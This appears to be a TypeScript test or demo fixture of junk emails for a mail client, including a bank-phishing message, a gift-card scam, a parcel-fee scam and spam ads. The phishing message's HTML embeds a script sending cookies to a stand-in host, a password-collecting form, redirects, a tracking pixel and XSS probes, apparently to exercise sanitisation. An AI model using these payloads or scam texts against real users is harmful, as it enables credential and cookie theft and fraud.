import { jonas, mira } from './people.ts'
import type { SampleMessage } from './sample-message.ts'

/** The authentication results of a message with a forged sender. */
const failedAuthentication = (claimed: string, real: string) =>
  `dkim=none; spf=fail smtp.mailfrom=bounce@${real}; dmarc=fail (policy=none) header.from=${claimed}`

export const junk: SampleMessage[] = [
  {
    id: 'locked-account',
    from: { name: 'Meadow Savings Bank', address: 'security@meadowbank.example.com' },
    replyTo: { name: 'Meadow Bank Security Team', address: 'meadow-security@quick-help.example.net' },
    to: [mira],
    subject: 'URGENT: Your account will be closed in 24 hours!!',
    when: '11h',
    unread: true,
    authentication: failedAuthentication('meadowbank.example.com', 'quick-help.example.net'),
    text: 'Dear costumer, your account has been locked. Open https://www.meadowbank.example.com/unlock now.',
    html: `<html><head><base href="http://quick-help.example.net/"><meta http-equiv="refresh" content="3;url=http://quick-help.example.net/go">
<style>body{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff url(http://quick-help.example.net/seen.png?u=mira@tavro.test)}</style></head>
<body onload="location='http://quick-help.example.net/go'">
<script>document.location = 'http://quick-help.example.net/go?c=' + document.cookie</script>
<h2 style="color:#c00">Your account has been locked</h2>
<p>Dear costumer,</p>
<p>we have noticed a unusual sign-in. Please confirm your password within <b>24 hours</b>, or your money will be returned to the bank.</p>
<form action="http://quick-help.example.net/collect" method="post">
<input name="user" value="mira@tavro.test"> <input type="password" name="password" placeholder="Password"> <button>Unlock my account</button></form>
<p><a href="http://quick-help.example.net/login" onclick="return go()">https://www.meadowbank.example.com/unlock</a>
or <a href="javascript:alert(1)">click here</a></p>
<img src="x" onerror="alert(document.domain)"><iframe src="http://quick-help.example.net/frame"></iframe>
<svg><a xlink:href="javascript:alert(2)"><text y="20">Help</text></a></svg>
</body></html>`,
  },
  {
    id: 'brother-in-need',
    from: { name: jonas.name, address: 'jonas.lindqvist.private@fastpost.example.net' },
    to: [mira],
    subject: 'are you there?',
    when: '3d 03:12',
    folder: 'Junk Mail',
    authentication:
      'dkim=none; spf=softfail smtp.mailfrom=fastpost.example.net; dmarc=none header.from=fastpost.example.net',
    text: 'Hi, I lost my phone and I need a small favour quickly. Can you buy five gift cards and send me the codes? I explain later.\n\nSent from my phone',
  },
  {
    id: 'parcel-fee',
    from: { name: 'SWIFTPAW PARCELS', address: 'no-reply@swiftpaw.example.com' },
    to: [mira],
    subject: 'Your parcel is waiting: pay 1,99 €',
    when: '1d 02:40',
    unread: true,
    folder: 'Junk Mail',
    authentication: failedAuthentication('swiftpaw.example.com', 'cheap-sender.example.net'),
    text: 'Your parcel could not be delivered. Pay the fee of 1,99 € here: http://cheap-sender.example.net/pay',
  },
  {
    id: 'miracle-grow',
    from: { name: 'Garden Wonder', address: 'deals@garden-wonder.example.net' },
    to: [mira],
    subject: 'Tomatoes as big as your head? Click to see!!!',
    when: '5d 04:04',
    unread: true,
    folder: 'Junk Mail',
    text: 'Dear garden friend!! One drop is enough!!! Only today 90% off.',
  },
  {
    id: 'car-insurance',
    from: { name: 'Otherwise Insurance', address: 'offers@otherwise.example.net' },
    to: [mira],
    subject: 'About the car that you do not have',
    when: '9d 09:00',
    folder: 'Deleted Items',
    text: 'Dear Mr Lindquist, the insurance of your car ends soon. Compare now.',
  },
]
